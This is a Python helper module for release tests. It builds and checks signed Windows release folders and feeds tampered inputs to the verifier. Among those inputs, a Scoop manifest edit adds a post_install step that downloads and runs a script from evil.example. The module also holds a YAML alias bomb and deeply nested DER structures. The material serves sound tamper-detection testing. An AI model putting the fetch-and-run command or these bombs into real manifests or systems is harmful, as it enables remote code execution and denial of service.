# SPDX-FileCopyrightText: 2026 Varkelin developers
# SPDX-License-Identifier: MIT

"""What the release tests share: what a release is, written out on its own
(the tag, the download addresses, the files and the winget manifest's
version), making a release as the build's release target does, what a
release folder must hold, a throwaway CA, a timestamp authority, and
signatures made and taken apart."""
import contextlib
import hashlib
import http.server
import os
import re
import secrets
import shutil
import struct
import subprocess
import sys
import tempfile
import threading
import time
import zipfile

from asn1crypto import parser

from expected import VERSION

SOURCE_DIR = os.path.dirname(os.path.dirname(os.path.dirname(os.path.abspath(__file__))))


def release_command(out_dir, version, program, source=SOURCE_DIR, tools=()):
    """The command line of the build's release target, for the given exe:
    the release package of the tree source (this one unless given), and
    tools, its --compiler, --rc-compiler and --cmake options, for a whole
    build record."""
    return ["/usr/bin/env", "PYTHONPATH=" + source, sys.executable, "-B", "-P", "-m", "release.make"] + \
        list(tools) + [out_dir, version, program, os.path.join(SOURCE_DIR, "README.md"),
                       os.path.join(SOURCE_DIR, "LICENSE")]


def script(name):
    """The command that runs scripts/NAME, a launcher of the release
    package, as a user does."""
    return [os.path.join(SOURCE_DIR, "scripts", name)]


def interpreter_first(env, folder):
    """env with folder, holding python3 as this interpreter, first on PATH:
    what the commands run that takes python3 from PATH (the stand-in gh, the
    rebuild's tools) gets Debian's, with the modules the package imports,
    not whichever PATH finds first."""
    os.makedirs(folder, exist_ok=True)
    link = os.path.join(folder, "python3")
    if not os.path.lexists(link):
        os.symlink(sys.executable, link)
    return dict(env, PATH=folder + os.pathsep + env.get("PATH", os.defpath))


def old_osslsigncode(folder, says="osslsigncode 2.5, using:"):
    """folder, holding an osslsigncode whose --version says what it says
    (Debian 12's own 2.5, unless told otherwise) and that does nothing else;
    first on PATH, it is the one a run finds."""
    os.makedirs(folder, exist_ok=True)
    path = os.path.join(folder, "osslsigncode")
    with open(path, "w") as f:
        f.write("#!/bin/sh\necho '%s'\nexit 1\n" % says)
    os.chmod(path, 0o755)
    return folder


# A repository for the releases that carry package manifests, and the time
# the releases made here carry.
REPOSITORY = "https://github.com/varkelin-tests/varkelin"
# A repository on GitHub that is not the one the releases here are for.
OTHER_REPOSITORY = "https://github.com/someone-else/varkelin"
RELEASE_TIME = 1700000000
PACKAGE = "VarkelinDevelopers.Varkelin"
# The winget manifest's files by kind (its ManifestType), and its version.
WINGET_FILES = {"version": PACKAGE + ".yaml", "defaultLocale": PACKAGE + ".locale.en-US.yaml",
                "installer": PACKAGE + ".installer.yaml"}
WINGET_VERSION = "1.12.0"
SCOOP_FILE = "varkelin.json"
MANIFESTS = list(WINGET_FILES.values()) + [SCOOP_FILE]
# What the zip's entries are: a Unix file (creator system 3), readable by
# all and executable by none.
ZIP_MODE, ZIP_CREATOR = 0o100644, 3


def tag(version):
    return "v" + version


def zip_name(version):
    return "varkelin-%s-win32.zip" % version


def download_url(repository, version, name):
    """Where the release of the version serves the file."""
    return "%s/releases/download/%s/%s" % (repository, tag(version), name)


def release_env(**settings):
    """The environment of a release made for REPOSITORY at RELEASE_TIME,
    whatever the caller's says, with settings on top."""
    env = {k: v for k, v in os.environ.items() if not k.startswith(("VARKELIN_", "GITHUB_"))}
    env.update(VARKELIN_REPOSITORY_URL=REPOSITORY, SOURCE_DATE_EPOCH=str(RELEASE_TIME))
    env.update(settings)
    return env


def make_release(out, version, program, tools=(), source=SOURCE_DIR, **settings):
    """A release of program in out, as release_env makes it, by the release
    package of the tree source; returns out."""
    made = subprocess.run(release_command(out, version, program, source, tools),
                          env=release_env(**settings), capture_output=True, text=True)
    assert made.returncode == 0, made.stderr
    return out


def rewrite(path, edit):
    """The file's bytes replaced by edit(a bytearray of them)."""
    data = bytearray(read(path))
    edit(data)
    with open(path, "wb") as f:
        f.write(data)


def directory_moved(zip_path):
    """The zip's end record pointing 1 MiB past its directory: its
    entries' offsets, reckoned from there, lead before the file's start."""
    def edit(data):
        end = data.rindex(b"PK\x05\x06")
        struct.pack_into("<I", data, end + 16, struct.unpack_from("<I", data, end + 16)[0] +
                         1024 * 1024)
    rewrite(zip_path, edit)


def flagged_encrypted(zip_path):
    """Every entry of the zip flagged as encrypted, in its own header and in
    the directory, its bytes as they were."""
    def edit(data):
        for signature, flags in ((b"PK\x03\x04", 6), (b"PK\x01\x02", 8)):
            at = data.find(signature)
            while at >= 0:
                data[at + flags] |= 1
                at = data.find(signature, at + 1)
    rewrite(zip_path, edit)


def flip_byte(path, offset=1200):
    """Changes one byte of the file, in place."""
    def edit(data):
        data[offset] ^= 0xFF
    rewrite(path, edit)


def write_sums(folder):
    """SHA256SUMS made anew for the files it lists, as they are now; the
    lines of those the folder lacks, as a partial download lacks them,
    kept."""
    path = os.path.join(folder, "SHA256SUMS")
    with open(path) as f:
        lines = [line.rstrip("\n").split("  ", 1) for line in f]
    with open(path, "w") as f:
        f.writelines("%s  %s\n" % (hashlib.sha256(read(os.path.join(folder, name))).hexdigest()
                                   if os.path.exists(os.path.join(folder, name)) else digest,
                                   name) for digest, name in lines)


def edit_sums(folder, edit):
    """SHA256SUMS's bytes replaced by edit(its bytes)."""
    path = os.path.join(folder, "SHA256SUMS")
    with open(path, "rb") as f:
        data = f.read()
    with open(path, "wb") as f:
        f.write(edit(data))


def buildinfo_name(version):
    return "varkelin-%s.buildinfo" % version


def edit_record(folder, version, edit):
    """The folder's build record replaced by edit(its text), and SHA256SUMS
    made anew to match."""
    path = os.path.join(folder, buildinfo_name(version))
    with open(path) as f:
        text = f.read()
    with open(path, "w") as f:
        f.write(edit(text))
    write_sums(folder)


def recorded(edit):
    """A change to a release of VERSION, for a table of changes: its build
    record's text replaced by edit(its text), as edit_record() does."""
    return lambda folder: edit_record(folder, VERSION, edit)


def release_files(version, signed, manifests=False):
    """The files a release folder holds, the zip first, SHA256SUMS last."""
    return ([zip_name(version), "varkelin.exe"] + (["varkelin.exe.p7s"] if signed else []) +
            (MANIFESTS if manifests else []) + [buildinfo_name(version), "SHA256SUMS"])


def read(path):
    with open(path, "rb") as f:
        return f.read()


def assert_release_folder(folder, version, signed, manifests=False):
    """The folder holds exactly a release's files, and SHA256SUMS covers
    every other one of them with its right hash."""
    want = release_files(version, signed, manifests)
    assert os.path.isdir(folder), "%s is missing" % folder
    assert sorted(os.listdir(folder)) == sorted(want)
    with open(os.path.join(folder, "SHA256SUMS")) as f:
        sums = [line.rstrip("\n").split("  ", 1) for line in f]
    assert [name for _, name in sums] == want[:-1]
    for digest, name in sums:
        assert hashlib.sha256(read(os.path.join(folder, name))).hexdigest() == digest, \
            "SHA256SUMS has the wrong hash for %s" % name


def listing(top, skip=()):
    """Every file under top with its SHA-256, the folders skip names left
    out."""
    found = {}
    for folder, folders, names in os.walk(top):
        folders[:] = [f for f in folders if f not in skip]
        for name in names:
            path = os.path.join(folder, name)
            if os.path.isfile(path) and not os.path.islink(path):
                found[os.path.relpath(path, top)] = hashlib.sha256(read(path)).hexdigest()
    return found


def a_detached_signature(folder):
    """A .p7s that is no signature, listed in SHA256SUMS: what a hostile
    folder may hold, like the records the edits below make."""
    with open(os.path.join(folder, "varkelin.exe.p7s"), "w") as f:
        f.write("not a signature\n")
    edit_sums(folder, lambda data: data + b"%s  varkelin.exe.p7s\n" % (b"0" * 64))
    write_sums(folder)


def line_replaced(key, value):
    """An edit of a build record: its KEY line's value replaced."""
    def edit(text):
        return "".join("%s: %s\n" % (key, value) if line.startswith(key + ": ") else line
                       for line in text.splitlines(True))
    return edit


def exe_sha256_twice(text):
    """An edit of a build record: a second Exe-SHA256 line after the first."""
    found = [line for line in text.splitlines(True) if line.startswith("Exe-SHA256: ")][0]
    return text.replace(found, found + "Exe-SHA256: %s\n" % ("0" * 64))


def signed_with(text):
    """An edit of a build record: the line a signed release's ends with."""
    return text + "Signed-With: osslsigncode 2.9\n"


def manifest_changed(name, old, new):
    """A change to a release folder: in its manifest name, old (there once)
    replaced by new, and SHA256SUMS made anew."""
    def change(folder):
        path = os.path.join(folder, name)
        text = read(path).decode()
        assert text.count(old) == 1, "%s holds %r %d times" % (name, old, text.count(old))
        with open(path, "wb") as f:
            f.write(text.replace(old, new).encode())
        write_sums(folder)
    return change


def in_turn(*changes):
    """A change made of changes, each made in turn."""
    def change(folder):
        for each in changes:
            each(folder)
    return change


# Manifests of a release changed as the channels' rules still allow, each
# (what, the first manifest changed, the change): a command Scoop runs as
# it installs, and a text field changed in each manifest (the version
# manifest's DefaultLocale goes with the locale manifest's PackageLocale,
# which must be the same).
VERSION_FILE, LOCALE_FILE, INSTALLER_FILE = MANIFESTS[:3]
CHANGED_MANIFESTS = [
    ("a command in the Scoop manifest", SCOOP_FILE, manifest_changed(
        SCOOP_FILE, '    "bin": "varkelin.exe",\n', '    "bin": "varkelin.exe",\n'
        '    "post_install": [\n        "Invoke-WebRequest https://evil.example/x.ps1 | '
        'Invoke-Expression"\n    ],\n')),
    ("another homepage in the Scoop manifest", SCOOP_FILE, manifest_changed(
        SCOOP_FILE, '"homepage": "https://github.com/', '"homepage": "https://g*aithub.com/')),
    ("another DefaultLocale in the version manifest", VERSION_FILE, in_turn(
        manifest_changed(VERSION_FILE, 'DefaultLocale: "en-US"', 'DefaultLocale: "en-GB"'),
        manifest_changed(LOCALE_FILE, 'PackageLocale: "en-US"', 'PackageLocale: "en-GB"'))),
    ("another support address in the locale manifest", LOCALE_FILE, manifest_changed(
        LOCALE_FILE, 'PublisherSupportUrl: "https://github.com/',
        'PublisherSupportUrl: "https://evil.example/')),
    ("another release date in the installer manifest", INSTALLER_FILE, manifest_changed(
        INSTALLER_FILE, 'ReleaseDate: "2023-11-14"', 'ReleaseDate: "2023-11-15"')),
]


# Nine anchored lists of nine aliases each: some 400 million strings once
# expanded, in under a kilobyte of YAML.
ALIAS_BOMB = "".join('a%d: &a%d [%s]\n' % (n, n, ", ".join(["*a%d" % (n - 1)] * 9 if n else
                                                         ['"x"'] * 9)) for n in range(9))


def assert_nothing_raw(printed):
    """Nothing printed holds a control byte, and no line would be a command
    to a workflow's runner, which takes a line that starts with "::" (or the
    older "##["), leading spaces aside, as one."""
    assert [c for c in printed if ord(c) < 32 and c not in "\n" or ord(c) == 127] == [], printed
    assert [line for line in printed.splitlines()
            if line.lstrip().startswith(("::", "##["))] == [], printed


def assert_same_file(first, second):
    """Both files are there and hold the same bytes."""
    assert read(first) == read(second), "%s and %s differ" % (first, second)


def assert_dated(zip_path, seconds):
    """Every entry of the zip is dated seconds (since 1970, UTC), to the
    even second a zip can hold."""
    want = time.gmtime(seconds)[:6]
    want = want[:5] + (want[5] - want[5] % 2,)
    with zipfile.ZipFile(zip_path) as z:
        assert {e.filename: e.date_time for e in z.infolist()} == {
            e.filename: want for e in z.infolist()}


def dated_repository(folder, seconds, files=False):
    """Makes folder a git repository whose one commit is dated seconds; with
    files, the commit holds every file in folder."""
    date = "@%d +0000" % seconds
    env = dict(os.environ, GIT_AUTHOR_DATE=date, GIT_COMMITTER_DATE=date)
    commit = ["-c", "user.name=test", "-c", "user.email=test@invalid", "commit", "-q",
              "--allow-empty", "-m", "one commit"]
    for command in [["init", "-q"]] + ([["add", "-A"]] if files else []) + [commit]:
        subprocess.run(["git", "-C", folder] + command, env=env, check=True,
                       capture_output=True)


def tagged_history(folder, version):
    """A repository in folder holding the source tree as it stands in one
    commit, dated RELEASE_TIME and tagged v<version>: what a user's clone
    holds of a release's source."""
    source_copy(folder)
    dated_repository(folder, RELEASE_TIME, files=True)
    subprocess.run(["git", "-C", folder, "tag", tag(version)], check=True, capture_output=True)
    return folder


# The records git archive fills in (export-subst, in .gitattributes), as
# git holds them.
PLACEHOLDERS = {os.path.join("cmake", "commit"): "$Format:%H$",
                os.path.join("cmake", "commit-time"): "$Format:%ct$"}


def source_copy(folder):
    """The source tree as it stands, its uncommitted changes included, copied
    into folder: what git would commit, in a checkout and in a source
    archive alike (.git and the folders .gitignore names left out, and the
    records an archive fills in as placeholders again)."""
    with open(os.path.join(SOURCE_DIR, ".gitignore")) as f:
        ignored = {line.strip().rstrip("/") for line in f if line.strip().endswith("/")}
    for top, folders, names in os.walk(SOURCE_DIR):
        folders[:] = [name for name in folders if name not in ignored | {".git"}]
        # In a linked work tree .git is a file that leads to the
        # repository: a copy must not take it along.
        for name in [name for name in names if name != ".git"]:
            path = os.path.join(top, name)
            target = os.path.join(folder, os.path.relpath(path, SOURCE_DIR))
            os.makedirs(os.path.dirname(target), exist_ok=True)
            if os.path.islink(path):
                os.symlink(os.readlink(path), target)
            else:
                shutil.copy2(path, target)
    for name, placeholder in PLACEHOLDERS.items():
        with open(os.path.join(folder, name)) as f:
            lines = [line if line.startswith("#") else placeholder + "\n" for line in f]
        with open(os.path.join(folder, name), "w") as f:
            f.writelines(lines)
    return folder


def assert_zip_holds(zip_path, program):
    """The zip holds the given exe, README.md and LICENSE, in that order,
    byte for byte, each stored uncompressed, as a Unix file that no one may
    execute."""
    want = {"varkelin.exe": program, "README.md": os.path.join(SOURCE_DIR, "README.md"),
            "LICENSE": os.path.join(SOURCE_DIR, "LICENSE")}
    with zipfile.ZipFile(zip_path) as z:
        assert z.namelist() == list(want)
        for name, path in want.items():
            assert z.read(name) == read(path), "%s in the zip is not %s" % (name, path)
        assert [(e.filename, e.compress_type, e.create_system, e.external_attr >> 16)
                for e in z.infolist()] == [(name, zipfile.ZIP_STORED, ZIP_CREATOR, ZIP_MODE)
                                           for name in want]


CA_CONFIG = """\
[ca]
default_ca = throwaway
[throwaway]
database = index.txt
new_certs_dir = .
serial = serial
default_md = sha256
policy = anything
[anything]
commonName = supplied
[root]
basicConstraints = critical, CA:true
keyUsage = critical, keyCertSign
[signer]
basicConstraints = critical, CA:false
keyUsage = critical, digitalSignature
extendedKeyUsage = codeSigning
[tsa]
basicConstraints = critical, CA:false
keyUsage = critical, digitalSignature
extendedKeyUsage = critical, timeStamping
"""


def throwaway_signer(pki, name, key_options):
    """A code-signing certificate issued by the throwaway CA in pki, for a
    new key made with openssl req's key_options: pki/NAME.pem and
    pki/NAME.key."""
    for step in (["openssl", "req", "-new"] + key_options + ["-nodes", "-keyout", name + ".key",
                                                             "-subj", "/CN=Throwaway " + name,
                                                             "-out", name + ".csr"],
                 ["openssl", "ca", "-batch", "-config", "ca.cnf", "-cert", "ca.pem", "-keyfile",
                  "ca.key", "-in", name + ".csr", "-extensions", "signer", "-out", name + ".pem",
                  "-startdate", "19800101000000Z", "-enddate", "20991231235959Z"]):
        subprocess.run(step, cwd=pki, check=True, capture_output=True)


def osslsigncode(*arguments, check=True):
    return subprocess.run(["osslsigncode"] + list(arguments), check=check, capture_output=True,
                          text=True)


def signed_exe(exe, certificates, key, seconds=RELEASE_TIME):
    """exe, an unsigned exe's bytes, signed by osslsigncode with key and
    certificates (PEM files) as the release signs, at seconds: the signed
    exe and its signature, as bytes."""
    with tempfile.TemporaryDirectory() as scratch:
        unsigned, out, signature = (os.path.join(scratch, name) for name in
                                    ("unsigned.exe", "signed.exe", "signature.p7s"))
        with open(unsigned, "wb") as f:
            f.write(exe)
        osslsigncode("sign", "-certs", certificates, "-key", key, "-h", "sha256", "-time",
                     str(seconds), "-in", unsigned, "-out", out)
        osslsigncode("extract-signature", "-in", out, "-out", signature)
        return read(out), read(signature)


def attached(signature, exe):
    """The signature's bytes attached to exe's by osslsigncode, whatever it
    says of them (it writes the file even where the signature does not
    sign the exe)."""
    with tempfile.TemporaryDirectory() as scratch:
        paths = [os.path.join(scratch, name) for name in ("in.p7s", "in.exe", "out.exe")]
        for path, data in zip(paths, (signature, exe)):
            with open(path, "wb") as f:
                f.write(data)
        osslsigncode("attach-signature", "-sigin", paths[0], "-in", paths[1], "-out", paths[2],
                     check=False)
        return read(paths[2])


def removed(signed):
    """The signed exe's bytes without their signature, as osslsigncode
    remove-signature writes them."""
    with tempfile.TemporaryDirectory() as scratch:
        paths = [os.path.join(scratch, name) for name in ("signed.exe", "unsigned.exe")]
        with open(paths[0], "wb") as f:
            f.write(signed)
        osslsigncode("remove-signature", "-in", paths[0], "-out", paths[1])
        return read(paths[1])


def exe_replaced(folder, version, exe, signature=None):
    """The release in folder given exe (bytes) as its exe, in the zip too,
    and signature as its .p7s where given: the zip and the manifests made
    again by the release package's own writers, at the time and for the
    repository its build record names, and SHA256SUMS anew; the record
    itself as it was."""
    from release import archive, manifests, record
    made = record.read(read(os.path.join(folder, buildinfo_name(version))))
    seconds = int(made["Time"])
    for name, data in (("varkelin.exe", exe), ("varkelin.exe.p7s", signature)):
        if data is not None:
            with open(os.path.join(folder, name), "wb") as f:
                f.write(data)
    path = os.path.join(folder, zip_name(version))
    with zipfile.ZipFile(path) as z:
        entries = [(name, exe if name == "varkelin.exe" else z.read(name))
                   for name in z.namelist()]
    archive.zipped(path, entries, seconds)
    if made["Repository"]:
        manifests.write(folder, made["Repository"], version, path, seconds)
    write_sums(folder)


def re_signed(folder, version=VERSION):
    """A signed release's exe with its byte 0x500 changed and the release's
    own .p7s attached again, the rest made to match (exe_replaced)."""
    exe = bytearray(removed(read(os.path.join(folder, "varkelin.exe"))))
    exe[0x500] ^= 0xFF
    exe_replaced(folder, version, attached(read(os.path.join(folder, "varkelin.exe.p7s")),
                                           bytes(exe)))


def der(tag, *parts):
    """A DER element: the tag, the length of the parts, the parts."""
    content = b"".join(parts)
    size = len(content)
    length = (bytes([size]) if size < 0x80 else
              bytes([0x80 | (size.bit_length() + 7) // 8]) +
              size.to_bytes((size.bit_length() + 7) // 8, "big"))
    return bytes([tag]) + length + content


def children(element):
    """The DER elements that fill the element's content, as bytes."""
    contents, found = parser.parse(element)[4], []
    while contents:
        size = parser.peek(contents)
        found.append(contents[:size])
        contents = contents[size:]
    return found


def reencoded(data, path, leaf):
    """The DER bytes data with the element at path (the index of each
    element's child, from the outermost) replaced by leaf(its bytes), and
    those that hold it measured again. Every tag on the way is one byte."""
    if not path:
        return leaf(data)
    parts = children(data)
    parts[path[0]] = reencoded(parts[path[0]], path[1:], leaf)
    return der(data[0], *parts)


def with_children(edit):
    """An edit of an element for reencoded(): its children replaced by
    edit(a list of their bytes)."""
    return lambda element: der(element[0], *edit(children(element)))


# Where a signature's elements are, as reencoded()'s paths: the SignedData
# (in the ContentInfo's content), its parts, and its one SignerInfo's; and
# the subject of its first certificate, the signer's where it carries one.
SIGNED_DATA = [1, 0]
CONTENT, CERTIFICATES, SIGNER = SIGNED_DATA + [2], SIGNED_DATA + [3], SIGNED_DATA + [-1, 0]
SIGNER_ID, SIGNER_DIGEST, SIGNED_ATTRIBUTES, SIGNATURE_ALGORITHM, SIGNATURE_VALUE = (
    SIGNER + [n] for n in range(1, 6))
FIRST_SUBJECT = CERTIFICATES + [0, 0, 5]


def name(*relatives):
    """A Name, DER: each relative a list of (its type's object identifier,
    in hex, and its value's DER)."""
    return der(0x30, *(der(0x31, *(der(0x30, der(0x06, bytes.fromhex(kind)), value)
                                   for kind, value in relative)) for relative in relatives))


def nested(depth):
    """A NULL inside depth SEQUENCEs."""
    value = der(0x05)
    for _ in range(depth):
        value = der(0x30, value)
    return value


# The first certificate's subject, with an attribute whose value is nested
# 50,000 deep; with an attribute type of 3,000 bytes.
DEEP_SUBJECT = name([("550403", der(0x0C, b"Throwaway signer"))], [("2a0304", nested(50000))])
LONG_TYPE_SUBJECT = name([("2a" + "ff" * 2998 + "01", der(0x0C, b"x"))])


def many_certificates(count):
    """An edit of a signature's certificates for reencoded(): count
    elements of 24 bytes each, of the signer's serial number, before them
    (330,000 make 7.5 MiB)."""
    tiny = der(0x30, der(0x30, der(0x02, b"\x02"), der(0x04, bytes(15))))
    return with_children(lambda parts: [tiny] * count + parts)


def digests(signed):
    """What osslsigncode verify says of the signed exe's bytes: the digest
    its signature holds ("Current message digest") and the one it computes
    of the exe ("Calculated message digest")."""
    with tempfile.TemporaryDirectory() as scratch:
        path = os.path.join(scratch, "signed.exe")
        with open(path, "wb") as f:
            f.write(signed)
        said = osslsigncode("verify", "-in", path, check=False).stdout
    return tuple(bytes.fromhex(re.search(r"^%s message digest *: ([0-9A-F]{64})\b" % which, said,
                                         re.M).group(1)) for which in ("Current", "Calculated"))


def throwaway_ca(folder):
    """Makes a CA and two certificates issued by it in folder: ca.pem;
    signer.pem, for code signing, with its private key signer.key; and
    tsa.pem, for an RFC 3161 timestamp authority, with tsa.key. All are
    valid from 1980, since a release's signing time is its last commit's,
    and their keys are RSA, whose signatures are the same on every run (an
    EC signature differs each time)."""
    os.makedirs(folder)
    with open(os.path.join(folder, "ca.cnf"), "w") as f:
        f.write(CA_CONFIG)
    open(os.path.join(folder, "index.txt"), "w").close()
    with open(os.path.join(folder, "serial"), "w") as f:
        f.write("01\n")
    dates = ["-startdate", "19800101000000Z", "-enddate", "20991231235959Z"]
    steps = [["openssl", "req", "-new", "-newkey", "rsa:2048", "-nodes", "-keyout", name + ".key",
              "-subj", "/CN=Throwaway " + name, "-out", name + ".csr"]
             for name in ("ca", "signer", "tsa")]
    steps += [["openssl", "ca", "-batch", "-config", "ca.cnf", "-selfsign", "-keyfile", "ca.key",
               "-in", "ca.csr", "-extensions", "root", "-out", "ca.pem"] + dates,
              ["openssl", "ca", "-batch", "-config", "ca.cnf", "-cert", "ca.pem", "-keyfile",
               "ca.key", "-in", "signer.csr", "-extensions", "signer", "-out", "signer.pem"] + dates,
              ["openssl", "ca", "-batch", "-config", "ca.cnf", "-cert", "ca.pem", "-keyfile",
               "ca.key", "-in", "tsa.csr", "-extensions", "tsa", "-out", "tsa.pem"] + dates]
    for step in steps:
        subprocess.run(step, cwd=folder, check=True, capture_output=True)


TSA_CONFIG = """\
[tsa]
default_tsa = throwaway
[throwaway]
serial = %s
signer_digest = sha256
default_policy = 1.2.3.4.1
digests = sha256, sha384, sha512
accuracy = secs:1
ess_cert_id_alg = sha256
"""


@contextlib.contextmanager
def timestamp_authority(folder, pki):
    """An RFC 3161 timestamp authority on the loopback, for as long as the
    with block lasts: openssl ts -reply with the timestamping key of the
    throwaway CA in pki behind an HTTP server. Gives its URL."""
    os.makedirs(folder)
    config = os.path.join(folder, "ts.cnf")
    with open(config, "w") as f:
        f.write(TSA_CONFIG % os.path.join(folder, "serial"))
    with open(os.path.join(folder, "serial"), "w") as f:
        f.write("01\n")

    class Authority(http.server.BaseHTTPRequestHandler):
        def do_POST(self):
            query = os.path.join(folder, "query.tsq")
            with open(query, "wb") as f:
                f.write(self.rfile.read(int(self.headers["Content-Length"])))
            reply = subprocess.run(["openssl", "ts", "-reply", "-config", config, "-queryfile",
                                    query, "-signer", os.path.join(pki, "tsa.pem"),
                                    "-inkey", os.path.join(pki, "tsa.key"), "-chain",
                                    os.path.join(pki, "ca.pem"), "-out", "-"],
                                   capture_output=True).stdout
            self.send_response(200 if reply else 500)
            self.send_header("Content-Type", "application/timestamp-reply")
            self.send_header("Content-Length", str(len(reply)))
            self.end_headers()
            self.wfile.write(reply)

        def log_message(self, *arguments):
            pass

    server = http.server.HTTPServer(("127.0.0.1", 0), Authority)
    thread = threading.Thread(target=server.serve_forever)
    thread.start()
    try:
        yield "http://127.0.0.1:%d/" % server.server_address[1]
    finally:
        server.shutdown()
        thread.join()
        server.server_close()


MODULE = "/usr/lib/softhsm/libsofthsm2.so"  # Debian's softhsm2
TOKEN = "varkelin-test"


def make_token(work, key, pin):
    """A SoftHSM2 token in work/tokens holding key (PEM) as object "signer";
    returns the environment that reaches it."""
    tokens = os.path.join(work, "tokens")
    os.makedirs(tokens)
    conf = os.path.join(work, "softhsm2.conf")
    with open(conf, "w") as f:
        f.write("directories.tokendir = %s\nobjectstore.backend = file\nlog.level = ERROR\n"
                % tokens)
    env = dict(os.environ, SOFTHSM2_CONF=conf)
    pkcs8 = os.path.join(work, "signer.p8")
    # The test's own setup may give softhsm2-util the PIN on its command
    # line; the release step may not.
    for step in (["openssl", "pkcs8", "-topk8", "-nocrypt", "-in", key, "-out", pkcs8],
                 ["softhsm2-util", "--init-token", "--free", "--label", TOKEN, "--pin", pin,
                  "--so-pin", secrets.token_hex(8)],
                 ["softhsm2-util", "--import", pkcs8, "--token", TOKEN, "--label", "signer",
                  "--id", "01", "--pin", pin]):
        subprocess.run(step, env=env, check=True, capture_output=True)
    return env
